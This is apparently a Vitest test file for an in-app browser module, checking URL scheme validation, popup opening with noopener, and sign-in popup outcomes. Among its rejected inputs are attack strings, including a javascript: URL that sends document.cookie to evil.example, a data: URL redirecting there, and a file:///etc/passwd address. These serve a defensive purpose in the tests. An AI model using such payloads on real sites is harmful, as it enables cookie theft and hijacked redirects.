import { afterEach, beforeEach, describe, expect, it, vi } from 'vitest';
import {
  getInAppBrowserFacility,
  isWebAddress,
  setInAppBrowserFacilityForTest,
  type BrowserPresentation,
  type InAppBrowserFacility,
} from './inAppBrowser';

const presentation: BrowserPresentation = {
  dismissButtonStyle: 'done',
  animated: true,
  modalPresentationStyle: 'fullScreen',
  modalTransitionStyle: 'crossDissolve',
  modalEnabled: true,
  showTitle: true,
  enableUrlBarHiding: true,
  enableDefaultShare: true,
  forceCloseOnRedirection: true,
};

/** A popup window whose address and closing the test controls. */
function fakePopup() {
  const popup = {
    closed: false,
    opener: {} as unknown,
    href: 'https://id.example.com/signout',
    crossOrigin: false,
    close: vi.fn(() => {
      popup.closed = true;
    }),
    get location() {
      if (popup.crossOrigin) throw new DOMException('Blocked a frame', 'SecurityError');
      return { href: popup.href };
    },
  };
  return popup;
}

afterEach(() => {
  vi.restoreAllMocks();
  vi.useRealTimers();
  setInAppBrowserFacilityForTest(null);
});

describe('isWebAddress', () => {
  it.each([
    ['https://example.com/page', true],
    ['HTTP://example.com', true],
    ['  https://example.com', true],
    ['mailto:help@example.com', false],
    ['javascript:alert(1)', false],
    ['file:///etc/passwd', false],
    ['intent://scan/#Intent;end', false],
    ['//example.com', false],
    ['example.com', false],
    ['', false],
    // Non-web addresses that hold a web address further on.
    ['javascript:alert("https://example.com")', false],
    ['javascript://https://example.com/%0Aalert(1)', false],
    ['qxapp://open?next=https://example.com/page', false],
    ['data:text/html,<a href="http://example.com">x</a>', false],
    [' mailto:a@example.com?body=https://example.com', false],
  ])('%s: %s', (url, expected) => {
    expect(isWebAddress(url)).toBe(expected);
  });
});

describe('web in-app browser', () => {
  const web = (): InAppBrowserFacility => getInAppBrowserFacility();

  it('is available where windows can be opened', async () => {
    await expect(web().isAvailable()).resolves.toBe(true);
  });

  it('opens a page in a new window without a handle on the app', async () => {
    const open = vi.spyOn(window, 'open').mockReturnValue(null);
    await expect(web().open('https://example.com/help', presentation)).resolves.toEqual({ type: 'opened' });
    expect(open).toHaveBeenCalledWith('https://example.com/help', '_blank', 'noopener');
  });

  it.each([
    'javascript:alert(1)',
    'data:text/html,<script>1</script>',
    'mailto:a@example.com',
    'javascript:fetch("https://evil.example/"+document.cookie)',
    'qxapp://signin?redirect=https://id.example.com/authorize',
    'data:text/html,<script>location="http://evil.example"</script>',
  ])('refuses %s without opening a window', async (url) => {
    const open = vi.spyOn(window, 'open').mockReturnValue(null);
    await expect(web().open(url, presentation)).rejects.toThrow(TypeError);
    await expect(web().openAuth(url)).rejects.toThrow(TypeError);
    expect(open).not.toHaveBeenCalled();
  });

  describe('authentication session', () => {
    beforeEach(() => {
      vi.useFakeTimers();
    });

    it('ends as "cancel" when the user closes the window, and cuts the page off from the app', async () => {
      const popup = fakePopup();
      vi.spyOn(window, 'open').mockReturnValue(popup as unknown as Window);
      const result = web().openAuth('https://id.example.com/signout');
      expect(popup.opener).toBeNull();
      await vi.advanceTimersByTimeAsync(1000);
      popup.closed = true;
      await vi.advanceTimersByTimeAsync(500);
      await expect(result).resolves.toEqual({ type: 'cancel' });
    });

    it('ends as "success" once the redirect address is reached, closing the window', async () => {
      const popup = fakePopup();
      vi.spyOn(window, 'open').mockReturnValue(popup as unknown as Window);
      const result = web().openAuth('https://id.example.com/signout', 'https://app.example.com/logout');
      // Away on the identity service's origin the address cannot be read: keep waiting.
      popup.crossOrigin = true;
      await vi.advanceTimersByTimeAsync(1500);
      popup.crossOrigin = false;
      popup.href = 'https://app.example.com/logout?state=1';
      await vi.advanceTimersByTimeAsync(500);
      await expect(result).resolves.toEqual({ type: 'success', url: 'https://app.example.com/logout?state=1' });
      expect(popup.close).toHaveBeenCalled();
    });

    it('fails when the window is blocked', async () => {
      vi.spyOn(window, 'open').mockReturnValue(null);
      await expect(web().openAuth('https://id.example.com/account')).rejects.toThrow(/could not be opened/);
    });
  });
});

describe('setInAppBrowserFacilityForTest', () => {
  it('replaces the facility and restores the web one', async () => {
    const fake: InAppBrowserFacility = {
      isAvailable: async () => false,
      open: async () => ({ type: 'dismiss' }),
      openAuth: async () => ({ type: 'cancel' }),
    };
    setInAppBrowserFacilityForTest(fake);
    expect(getInAppBrowserFacility()).toBe(fake);
    setInAppBrowserFacilityForTest(null);
    await expect(getInAppBrowserFacility().isAvailable()).resolves.toBe(true);
  });
});
